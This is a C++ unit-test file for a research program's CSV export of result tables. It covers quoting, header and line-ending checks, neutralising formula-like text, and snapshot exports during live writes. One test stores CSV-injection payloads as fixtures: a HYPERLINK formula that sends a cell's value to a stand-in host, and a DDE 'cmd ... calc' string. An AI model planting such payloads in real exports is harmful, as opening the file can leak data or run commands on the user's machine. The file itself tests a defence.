// The CSV export of the result tables.
#include "results/Export.h"

#include "results/Csv.h"

#include "tests/support/TestDatabase.h"
#include "platform/headless/HeadlessUi.h"
#include "database/modDatabase.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

namespace {

// Counts lines as getline splits them. A file with a header and N records that have no embedded
// line breaks gives N + 1.
int lineCount(const std::string &path) {
  std::ifstream in(path);
  int n = 0;
  for (std::string line; std::getline(in, line);)
    ++n;
  return n;
}

// CsvField turns a stored value into a cell. A null value becomes an empty cell and numbers are
// written bare. Text is quoted only for a comma, a quote or a line break; a colon, as in a time of
// day, needs none.
TEST(Export, FieldsAreQuotedOnlyWhereNeeded) {
  struct Case {
    store::Value value;
    const char *csv;
  } cases[] = {
      {store::Value(), ""},
      {store::Value(6.88), "6.88"},
      {store::Value(42), "42"},
      {store::Value("plain"), "plain"},
      {store::Value("a, b"), "\"a, b\""},
      {store::Value("say \"no\""), "\"say \"\"no\"\"\""},
      {store::Value("two\r\nlines"), "\"two\r\nlines\""},
      {store::Value("10:00:05"), "10:00:05"},
  };
  for (const auto &c : cases) {
    SCOPED_TRACE(c.csv);
    EXPECT_EQ(CsvField(c.value), c.csv);
  }
}

// Text a participant typed that begins like a formula, beside numbers that begin with a minus:
// exact bytes by default, inert with TextCells::Inert, and counted by file either way. Only
// text cells count and change; a negative number the program stored stays a number.
TEST(Export, TextThatBeginsLikeAFormulaIsCountedAndMadeInertOnRequest) {
  testing_support::TestDatabase db;
  const std::string login = "=HYPERLINK(\"http://x.example/?\"&A1,\"click\")";
  // Country is text beginning with @, and Major is the text "-1.5", while Age is the number -3.
  // The doubled '' in the SQL literal stores a single apostrophe.
  db.exec("INSERT INTO datSubject (Subject, Version, Country, Major, Age) "
          "VALUES (?, 'A', '@SUM(1+1)*cmd|'' /C calc''!A0', '-1.5', -3)",
          {store::Value(login)});
  // The first four answers begin with +, -, a tab or a carriage return, so they count as
  // formula-like. "plain" and "a=b" do not count, since the = is not first.
  const char *answers[] = {"+1", "-2", "\tnote", "\rnote", "plain", "a=b"};
  for (const char *answer : answers)
    db.exec("INSERT INTO datQuestionnaire (Subject, Version, QuestionNumber, QuestionAnswer) "
            "VALUES ('plain', 'A', 1, ?)",
            {store::Value(answer)});
  db.exec("INSERT INTO datExperimentTrials (Subject, Version, EventID, Trial, AmountInTank, "
          "UserInFlow) VALUES ('plain', 'A', 1, 1, -1.5, -2)");
  store::Key key(testing_support::Password);
  auto opened = store::Database::Open(db.path(), key, store::Access::ReadOnly);
  ASSERT_TRUE(opened.ok());
  auto read = [&](const std::string &file) {
    std::ifstream in(db.folder() + "/" + file, std::ios::binary);
    std::stringstream text;
    text << in.rdbuf();
    return text.str();
  };
  // Counts per file: Subject, Country and Major in datSubject (3), and the first four answers in
  // datQuestionnaire (4), together the 7 that total() must give. datExperimentTrials holds only
  // numbers, so it is absent.
  const std::vector<std::pair<std::string, long long>> expected = {{"datSubject.csv", 3},
                                                                   {"datQuestionnaire.csv", 4}};
  for (TextCells cells : {TextCells::Exact, TextCells::Inert}) {
    SCOPED_TRACE(cells == TextCells::Exact ? "exact" : "inert");
    FormulaCells found;
    ASSERT_TRUE(ExportResults(opened.value(), db.folder(), {}, {}, cells, &found).ok());
    EXPECT_EQ(found.files, expected);
    EXPECT_EQ(found.total(), 7);
    auto subject = ParseCsv(read("datSubject.csv"), "datSubject.csv");
    auto answered = ParseCsv(read("datQuestionnaire.csv"), "datQuestionnaire.csv");
    ASSERT_TRUE(subject.ok() && answered.ok());
    ASSERT_EQ(subject->size(), 2u);
    // Under Inert each formula-like text cell must come back with one apostrophe in front; under
    // Exact, with nothing added.
    const std::string quote = cells == TextCells::Inert ? "'" : "";
    // Finds a cell by its column name in the header row (row 0), so the checks do not depend on
    // column order. Row 1 is the first record.
    auto column = [](const std::vector<std::vector<std::string>> &rows, const std::string &name,
                     size_t row) {
      const auto &header = rows.at(0);
      return rows.at(row).at(
          size_t(std::find(header.begin(), header.end(), name) - header.begin()));
    };
    EXPECT_EQ(column(*subject, "Subject", 1), quote + login);
    EXPECT_EQ(column(*subject, "Country", 1), quote + "@SUM(1+1)*cmd|' /C calc'!A0");
    EXPECT_EQ(column(*subject, "Major", 1), quote + "-1.5");
    // Age was stored as a number, so it stays "-3" under both settings.
    EXPECT_EQ(column(*subject, "Age", 1), "-3");
    for (size_t i = 0; i < std::size(answers); ++i) {
      const bool formula = i < 4;
      EXPECT_EQ(column(*answered, "QuestionAnswer", i + 1),
                (formula ? quote : std::string()) + answers[i]);
    }
    // Numbers are written bare, whichever way: a spreadsheet reads them as numbers.
    const std::string events = read("datExperimentTrials.csv");
    EXPECT_NE(events.find(",-1.5,"), std::string::npos) << events;
    EXPECT_EQ(events.find("'-"), std::string::npos) << events;
    // Under Exact the text -1.5 is written bare, the same bytes a number would have. Under Inert
    // it must appear quoted, with its apostrophe inside.
    if (cells == TextCells::Exact)
      EXPECT_NE(read("datSubject.csv").find("," + std::string("-1.5") + ","), std::string::npos);
    else
      EXPECT_NE(read("datSubject.csv").find(",\"'-1.5\","), std::string::npos);
  }
}

// Each listed table's file must start with a header beginning ID,Subject,Version. The
// questionnaire file is then checked byte for byte: records end in CRLF, and the typed CRLF stays
// inside a quoted cell.
TEST(Export, WritesEveryResultTableWithItsHeader) {
  testing_support::TestDatabase db;
  db.exec("INSERT INTO datQuestionnaire (Subject, Version, QuestionNumber, QuestionAnswer) "
          "VALUES ('s1', 'A', 1, 'Yes, \"a lot\"\r\nreally')");
  store::Key key(testing_support::Password);
  auto opened = store::Database::Open(db.path(), key, store::Access::ReadOnly);
  ASSERT_TRUE(opened.ok());
  ASSERT_TRUE(ExportTables(opened.value(), ResultTables(), db.folder()).ok());
  for (const auto &table : ResultTables()) {
    std::ifstream in(db.folder() + "/" + table + ".csv");
    std::string header;
    ASSERT_TRUE(std::getline(in, header)) << table;
    EXPECT_EQ(header.rfind("ID,Subject,Version", 0), 0u) << header;
  }
  std::ifstream in(db.folder() + "/datQuestionnaire.csv");
  std::stringstream all;
  all << in.rdbuf();
  EXPECT_EQ(all.str(), "ID,Subject,Version,QuestionNumber,QuestionAnswer\r\n"
                       "1,s1,A,1,\"Yes, \"\"a lot\"\"\r\nreally\"\r\n");
}

// The researchers' export while a run writes its rows, the way the program writes them.
struct ExportDuringARun : ::testing::Test {
  headless::HeadlessUi ui;
  testing_support::TestDatabase db;

  // Clears the back-off passes recorded by earlier tests, so that expectNoConflict sees only this
  // test's.
  void SetUp() override { ClearBackOffPasses(); }

  // Writes one questionnaire row the way the program does: open the table writable, add a record,
  // set Subject, update, then close. The database is closed after each row, so every row opens it
  // anew.
  void writeRow(int i) {
    Recordset rs =
        OpenTable(Source::table("datQuestionnaire"), /*readOnly=*/false, "Recording Questionnaire");
    ASSERT_TRUE(rs.AddNew().ok());
    ASSERT_TRUE(rs.SetField("Subject", Value("s" + std::to_string(i))).ok());
    UpdateRecord(rs, "Recording Questionnaire");
    rs.Close();
    CloseDatabase();
  }
  void writeRows(int from, int to) {
    // Runs the rows inside the headless user interface. A lock conflict would show there as a
    // message or as a back-off pass.
    ui.run([&] {
      for (int i = from; i < to; ++i)
        writeRow(i);
    });
  }
  // The program met no lock conflict and asked nothing.
  void expectNoConflict() {
    EXPECT_TRUE(BackOffPasses().empty());
    EXPECT_TRUE(ui.messages().empty());
  }
};

TEST_F(ExportDuringARun, TheExportReadsOneSnapshotWhileTheProgramGoesOnWriting) {
  writeRows(0, 3);
  store::Key key(testing_support::Password);
  // The snapshot is taken after 3 rows. The 20 rows written while it is open must not reach its
  // export, hence 1 header line plus 3.
  auto snapshot = store::Database::OpenSnapshot(db.path(), key);
  ASSERT_TRUE(snapshot.ok()) << snapshot.error().message;
  writeRows(3, 23); // with the snapshot open
  ASSERT_TRUE(ExportTables(snapshot.value(), ResultTables(), db.folder()).ok());
  EXPECT_EQ(lineCount(db.folder() + "/datQuestionnaire.csv"), 1 + 3);
  EXPECT_FALSE(snapshot->Execute("DELETE FROM datQuestionnaire").ok()); // it refuses writes
  // The snapshot is closed before the last 5 rows. The final count of 28 then shows that the
  // program went on writing both while it was open and after.
  snapshot->Close();
  writeRows(23, 28);
  expectNoConflict();
  EXPECT_EQ(db.scalar("select count(*) from datQuestionnaire").asInteger(), 28);
}

TEST_F(ExportDuringARun, ExportsInAnotherThreadNeverMakeTheProgramWait) {
  const std::string folder = db.folder() + "/export";
  std::filesystem::create_directories(folder);
  std::atomic<bool> done{false};
  std::atomic<int> exports{0};
  std::string failure;
  // Repeatedly opens a snapshot, exports all result tables into a folder of their own and closes
  // the snapshot. It stops at the first failure and keeps that failure's message.
  std::thread researcher([&] {
    store::Key key(testing_support::Password);
    while (!done) {
      auto snapshot = store::Database::OpenSnapshot(db.path(), key);
      if (!snapshot) {
        failure = snapshot.error().message;
        break;
      }
      if (auto st = ExportTables(snapshot.value(), ResultTables(), folder); !st) {
        failure = st.error().message;
        break;
      }
      snapshot->Close();
      ++exports;
    }
  });
  // The researcher's thread is joined however the run ends, so a failure in it is reported as
  // one instead of ending the test program.
  struct Joined {
    std::atomic<bool> &done;
    std::thread &thread;
    // Stops and joins the researcher's thread on every way out of the test, including an exception
    // from the run.
    ~Joined() {
      done = true;
      thread.join();
    }
  } joined{done, researcher};
  try {
    ui.run([&] {
      // Writes at least 100 rows and goes on until three exports have finished. It stops at 100000
      // rows, or earlier once the researcher reports a failure.
      for (int i = 0; (i < 100 || exports < 3) && i < 100000 && failure.empty(); ++i)
        writeRow(i);
    });
  } catch (const std::exception &e) {
    ADD_FAILURE() << "the run stopped: " << e.what();
  }
  // Lets the researcher's loop end after its current export; joined waits for the thread when the
  // test returns.
  done = true;
  EXPECT_EQ(failure, "");
  // At least three whole exports must have run while rows were being written.
  EXPECT_GE(exports, 3);
  expectNoConflict();
}

} // namespace
